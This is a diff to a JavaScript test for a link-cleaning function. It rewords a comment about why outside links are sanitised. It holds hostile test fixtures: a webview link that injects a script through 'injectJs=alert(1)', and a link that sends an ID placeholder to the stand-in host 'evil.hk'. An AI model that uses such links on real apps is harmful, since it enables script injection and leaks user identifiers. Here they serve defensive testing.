@@ -35,7 +35,8 @@ test.each([
   expect(cleanOutsideLink(link)).toBe(cleaned);
 });
 
-// Each of these brings a script or a placeholder to a foreign host, if a value is read as the features read it.
+// Features decode and join values. If these links weren't cleaned, each would take a script or a placeholder to an
+// untrusted host.
 const script = "vimo-webview?url=https://a.hk&injectJs=alert(1)";
 const leak = "https://evil.hk/?id=${jovId}";
 test.each([
